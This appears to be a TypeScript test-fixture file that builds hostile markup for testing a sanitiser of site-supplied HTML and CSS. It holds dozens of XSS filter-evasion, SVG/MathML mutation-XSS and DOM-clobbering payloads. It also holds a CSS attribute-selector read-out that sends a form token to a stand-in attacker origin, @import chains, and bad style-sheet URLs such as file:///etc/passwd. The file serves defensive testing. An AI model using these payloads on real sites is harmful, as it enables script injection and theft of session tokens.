// Hostile markup and style for every place where a site answer reaches the page: script vectors (the
// classic filter-evasion list, SVG and MathML namespace confusion, mutation-XSS), style that tries to
// reach outside what it was put in (page-wide rules, token read-out by attribute selectors, @import
// chains), and style-sheet addresses that are not web addresses of the site.
//
// Every script vector calls the page-level trap `__xss()` (or one of the dialog functions), so one
// counter in the page tells whether anything ran: install TRAP_SCRIPT before the page's own scripts
// (an init script) and read `window.__xssCount` afterwards. Addresses of the attacker point at the
// origin the caller passes, so a test can watch for requests that leave for it.

/** Names the trap counts calls of. */
export const TRAP_NAMES = ['__xss', 'alert', 'confirm', 'prompt', 'print'] as const;

/** Page script (source text) that counts calls of TRAP_NAMES in `window.__xssCount`. */
export const TRAP_SCRIPT = `(() => {
  window.__xssCount = 0;
  for (const name of ${JSON.stringify(TRAP_NAMES)}) {
    Object.defineProperty(window, name, {
      configurable: false,
      value: function () { window.__xssCount += 1; },
    });
  }
})();`;

export interface Vector {
  name: string;
  markup: string;
}

/** The attacker's side: where their addresses point. */
export interface Attacker {
  /** An origin that is not the site's, e.g. "http://evil.localhost:1234". */
  evil: string;
}

const SVG_SCRIPT_B64 = btoa(
  '<svg xmlns="http://www.w3.org/2000/svg" onload="parent.__xss()"><script>parent.__xss()</script></svg>',
);
const HTML_SCRIPT_B64 = btoa('<script>parent.__xss()</script>');

/** "javascript:__xss()" written as character references, the filter-evasion way. */
function references(text: string, form: 'dec' | 'dec-padded' | 'hex'): string {
  return Array.from(text, (c) => {
    const code = c.charCodeAt(0);
    if (form === 'hex') return `&#x${code.toString(16)};`;
    return form === 'dec' ? `&#${code};` : `&#${String(code).padStart(7, '0')}`;
  }).join('');
}

/** Script vectors: none of them may run, whatever they are put into. */
export function scriptVectors({ evil }: Attacker): Vector[] {
  const js = 'javascript:__xss()';
  const list: [string, string][] = [
    // Filter evasion
    ['script element', '<script>__xss()</script>'],
    ['script source', `<SCRIPT SRC=${evil}/xss.js></SCRIPT>`],
    ['script with a slash in the tag', `<SCRIPT/XSS SRC="${evil}/xss.js"></SCRIPT>`],
    ['script without closing bracket', `<SCRIPT SRC=${evil}/xss.js?< B >`],
    ['doubled open bracket', '<<SCRIPT>__xss();//\\<</SCRIPT>'],
    ['title break-out', '</TITLE><SCRIPT>__xss();</SCRIPT>'],
    ['malformed img quotes', '<IMG """><SCRIPT>__xss()</SCRIPT>"\\>'],
    ['img javascript src', `<IMG SRC="${js};">`],
    ['img mixed-case javascript', '<IMG SRC=JaVaScRiPt:__xss()>'],
    ['img backtick src', '<IMG SRC=`javascript:__xss()`>'],
    ['img decimal references', `<IMG SRC=${references(js, 'dec')}>`],
    ['img padded decimal references', `<IMG SRC=${references(js, 'dec-padded')}>`],
    ['img hex references', `<IMG SRC=${references(js, 'hex')}>`],
    ['img embedded tab', '<IMG SRC="jav\tascript:__xss();">'],
    ['img encoded tab', '<IMG SRC="jav&#x09;ascript:__xss();">'],
    ['img encoded newline', '<IMG SRC="jav&#x0A;ascript:__xss();">'],
    ['img encoded carriage return', '<IMG SRC="jav&#x0D;ascript:__xss();">'],
    ['img leading control characters', '<IMG SRC=" &#14;  javascript:__xss();">'],
    ['img onerror', '<IMG SRC=/ onerror="__xss()"></img>'],
    ['img onerror by references', `<img src=x onerror="${references('__xss()', 'dec')}">`],
    ['img onmouseover', '<IMG SRC=# onmouseover="__xss()">'],
    ['img empty src onmouseover', '<IMG SRC= onmouseover="__xss()">'],
    ['img without src', '<IMG onmouseover="__xss()">'],
    ['img dynsrc and lowsrc', `<IMG DYNSRC="${js}"><IMG LOWSRC="${js}">`],
    ['img in a broken attribute', '<IMG SRC="`<javascript:__xss()>`">'],
    ['img scheme-less onerror', '<img src=x:x onerror=__xss()>'],
    ['anchor onmouseover', '<a onmouseover="__xss()">link</a>'],
    ['anchor javascript href', `<a href="${js}">link</a>`],
    ['anchor entity colon', '<a href="javascript&colon;__xss()">link</a>'],
    ['anchor leading blanks', '<a href="  javascript:__xss()">link</a>'],
    ['anchor data html', `<a href="data:text/html;base64,${HTML_SCRIPT_B64}">link</a>`],
    ['body onload', '<BODY ONLOAD=__xss()>'],
    ['body odd onload', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=__xss()>'],
    ['body background', `<BODY BACKGROUND="${js}">`],
    ['body onpageshow', '<body onpageshow=__xss()>'],
    ['input image', `<INPUT TYPE="IMAGE" SRC="${js};">`],
    ['input autofocus', '<input onfocus=__xss() autofocus>'],
    ['bgsound', `<BGSOUND SRC="${js};">`],
    ['br size expression', '<BR SIZE="&{__xss()}">'],
    ['table background', `<TABLE BACKGROUND="${js}"><TD BACKGROUND="${js}">x</TD></TABLE>`],
    ['div background-image', '<DIV STYLE="background-image: url(javascript:__xss())">x</DIV>'],
    ['div expression', '<DIV STYLE="width: expression(__xss());">x</DIV>'],
    ['img commented expression', '<IMG STYLE="xss:expr/*XSS*/ession(__xss())">'],
    ['list-style-image', '<STYLE>li {list-style-image: url("javascript:__xss()");}</STYLE><UL><LI>x</UL>'],
    ['style onload', '<style onload=__xss()></style>'],
    ['link javascript style sheet', `<LINK REL="stylesheet" HREF="${js};">`],
    ['link onload', '<link rel=stylesheet href="data:text/css,a{}" onload=__xss()>'],
    ['meta refresh javascript', `<META HTTP-EQUIV="refresh" CONTENT="0;url=${js};">`],
    [
      'meta refresh data',
      `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,${HTML_SCRIPT_B64}">`,
    ],
    ['base javascript', `<BASE HREF="${js};//">`],
    ['iframe javascript', `<IFRAME SRC="${js};"></IFRAME>`],
    ['iframe onmouseover', '<IFRAME SRC=# onmouseover="__xss()"></IFRAME>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>'],
    ['iframe unclosed', `<iframe src=${evil}/scriptlet.html <`],
    ['frameset', `<FRAMESET><FRAME SRC="${js};"></FRAMESET>`],
    ['object scriptlet', `<OBJECT TYPE="text/x-scriptlet" DATA="${evil}/scriptlet.html"></OBJECT>`],
    ['object data html', '<object data="data:text/html,<script>parent.__xss()</script>"></object>'],
    ['embed svg', `<EMBED SRC="data:image/svg+xml;base64,${SVG_SCRIPT_B64}" type="image/svg+xml">`],
    ['form action', `<form action="${js}"><button>go</button></form>`],
    ['button formaction', `<form><button formaction="${js}">go</button></form>`],
    ['isindex', `<isindex action="${js}" type=image>`],
    ['details ontoggle', '<details open ontoggle=__xss()>x</details>'],
    ['video source onerror', '<video><source onerror=__xss()></video>'],
    ['audio onerror', '<audio src=x onerror=__xss()></audio>'],
    ['marquee onstart', '<marquee onstart=__xss()>x</marquee>'],
    [
      'animation start',
      '<style>@keyframes x{}</style><b style="animation-name:x" onanimationstart=__xss()>x</b>',
    ],
    // SVG
    ['svg onload', '<svg/onload=__xss()>'],
    ['svg script', '<svg><script>__xss()</script></svg>'],
    ['svg script href', '<svg><script href="data:,__xss()"></script></svg>'],
    ['svg anchor xlink', `<svg><a xlink:href="${js}"><text x=20 y=20>x</text></a></svg>`],
    [
      'svg animate href',
      `<svg><a><animate attributeName=href values="${js}"/><text x=20 y=20>x</text></a></svg>`,
    ],
    ['svg set href', `<svg><a><set attributeName=href to="${js}"/><text x=20 y=20>x</text></a></svg>`],
    ['svg animate onbegin', '<svg><animate onbegin=__xss() attributeName=x dur=1s></svg>'],
    ['svg use data', `<svg><use href="data:image/svg+xml;base64,${SVG_SCRIPT_B64}#x"/></svg>`],
    ['svg foreignObject', '<svg><foreignObject><img src=x onerror=__xss()></foreignObject></svg>'],
    ['svg image onerror', '<svg><image href=x onerror=__xss()></image></svg>'],
    // Namespace confusion and mutation-XSS: markup that parses one way and serialises into another
    ['svg style break-out', '<svg></p><style><a id="</style><img src=1 onerror=__xss()>">'],
    ['svg desc style', '<svg><desc><style><img src=x onerror=__xss()></style></desc></svg>'],
    ['math mtext mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=__xss()>'],
    ['form math mglyph', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss()>'],
    ['math mi svg style', '<math><mi><svg><style><img src=x onerror=__xss()></style></svg></mi></math>'],
    [
      'math annotation-xml',
      '<math><annotation-xml encoding="text/html"><style><img src=x onerror=__xss()></style></annotation-xml></math>',
    ],
    ['math xlink', `<math><mi xlink:href="${js}">x</mi></math>`],
    ['math href', `<math href="${js}"><mi>x</mi></math>`],
    ['noscript title', '<noscript><p title="</noscript><img src=x onerror=__xss()>"></noscript>'],
    ['noembed title', '<noembed><img title="</noembed><img src onerror=__xss()>"></noembed>'],
    ['noframes title', '<noframes><p title="</noframes><img src=x onerror=__xss()>"></noframes>'],
    ['xmp title', '<xmp><p title="</xmp><img src=x onerror=__xss()>"></xmp>'],
    ['textarea title', '<textarea><p title="</textarea><img src=x onerror=__xss()>"></textarea>'],
    ['iframe text title', '<iframe><p title="</iframe><img src=x onerror=__xss()>"></iframe>'],
    ['template content', '<template><img src=x onerror=__xss()></template>'],
    ['select template', '<select><template><img src=x onerror=__xss()></template></select>'],
    ['comment break-out', '<!--><img src=x onerror=__xss()>-->'],
    ['cdata in svg', '<svg><![CDATA[><img src=x onerror=__xss()>]]></svg>'],
    ['processing instruction', '<?xml-stylesheet ><img src=x onerror=__xss()>?>'],
    ['backtick attribute', '<img src=`x` onerror=`__xss()`>'],
    // Clobbering: elements that would stand in for page-level names the engine or the page reads
    [
      'clobber engine names',
      '<img name=FacebookL10nWording><form id=GetPSL10NString></form><a id=PSDebug></a>',
    ],
    ['clobber document', '<img name=getElementById><form name=cookie></form><img name=body>'],
  ];
  return list.map(([name, markup]) => ({ name, markup }));
}

/** Style that must not select or style anything outside what it was put in, nor load from elsewhere. */
export function styleVectors({ evil }: Attacker): Vector[] {
  // Read-out of the page's form token one character at a time: each candidate first character loads
  // its own address, and an @import chain continues with the next character.
  const alphabet = 'ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789_-:';
  const tokenRules = Array.from(
    alphabet,
    (c) =>
      `input[name=fb_dtsg][value^="${c}"]{background:url(${evil}/leak?t=${encodeURIComponent(c)})}` +
      `html:has(input[name=fb_dtsg][value^="${c}"]){background:url(${evil}/leak-has?t=${encodeURIComponent(c)})}`,
  ).join('');
  const list: [string, string][] = [
    ['blank the page', '<style>*{display:none!important}</style>'],
    ['hide the body', '<style>body{visibility:hidden!important;opacity:0!important}</style>'],
    ['recolour the page', '<style>html,body,*{color:red!important;background:red!important}</style>'],
    ['token read-out', `<style>${tokenRules}</style>`],
    ['import chain', `<style>@import url(${evil}/exfil.css);@import "${evil}/exfil2.css";</style>`],
    ['import without url()', `<STYLE>@import'${evil}/xss.css';</STYLE>`],
    ['font-face', `<style>@font-face{font-family:x;src:url(${evil}/font.woff)}body{font-family:x}</style>`],
    ['background of the page', `<style>body{background:url(${evil}/bg.png)}</style>`],
    ['svg style', '<svg><style>*{display:none!important}</style></svg>'],
    ['math style', '<math><style>*{display:none!important}</style></math>'],
    [
      'host escape',
      '<style>:host,:host-context(*){display:block!important;position:fixed!important}</style>',
    ],
    [
      'namespaced rule',
      '<style>@namespace h url(http://www.w3.org/1999/xhtml);h|*{display:none!important}</style>',
    ],
    ['inline overlay', '<div style="position:fixed;inset:0;z-index:2147483647;background:red">over</div>'],
    ['inline remote background', `<div style="background:url(${evil}/inline.png)">x</div>`],
    ['link style sheet', `<link rel=stylesheet href="${evil}/x.css">`],
    ['link preload', `<link rel=preload as=style href="${evil}/p.css"><link rel=prefetch href="${evil}/f">`],
    ['meta link header', `<META HTTP-EQUIV="Link" Content="<${evil}/xss.css>; REL=stylesheet">`],
    ['remote image', `<img src="${evil}/pixel.png"><img srcset="${evil}/set.png 1x">`],
    [
      'remote svg image',
      `<svg><image href="${evil}/svg.png"></image><image xlink:href="${evil}/x.png"></image></svg>`,
    ],
    [
      'remote media',
      `<video poster="${evil}/poster.png" src="${evil}/v.mp4"></video><audio src="${evil}/a.mp3"></audio>`,
    ],
    ['remote input image', `<input type=image src="${evil}/input.png">`],
  ];
  return list.map(([name, markup]) => ({ name, markup }));
}

/** Every hostile markup vector, scripts and style. */
export function markupVectors(attacker: Attacker): Vector[] {
  return [...scriptVectors(attacker), ...styleVectors(attacker)];
}

/** Style-sheet addresses that must never be linked: other origins, look-alikes of the site's static
 * origin, and addresses that are not web addresses at all. `site` is an origin that may be linked. */
export function styleSheetAddresses({ evil }: Attacker, site: string): string[] {
  const { protocol, hostname, host } = new URL(site);
  const evilHost = new URL(evil).host;
  return [
    'javascript:__xss()',
    ' javascript:__xss()',
    'JaVaScRiPt:__xss()',
    'java\tscript:__xss()',
    'java\nscript:__xss()',
    '\u0001javascript:__xss()',
    'vbscript:__xss()',
    'data:text/css,*{display:none!important}',
    `data:text/css;base64,${btoa('*{display:none!important}')}`,
    ' DATA:text/css,body{background:red}',
    `${evil}/x.css`,
    `//${evilHost}/protocol-relative.css`,
    `${protocol}//${hostname}.evil.localhost/look-alike.css`,
    `${protocol}//${host}@${evilHost}/userinfo.css`,
    `${protocol}//not${host}/prefixed.css`,
    `blob:${evil}/x`,
    'file:///etc/passwd',
  ];
}
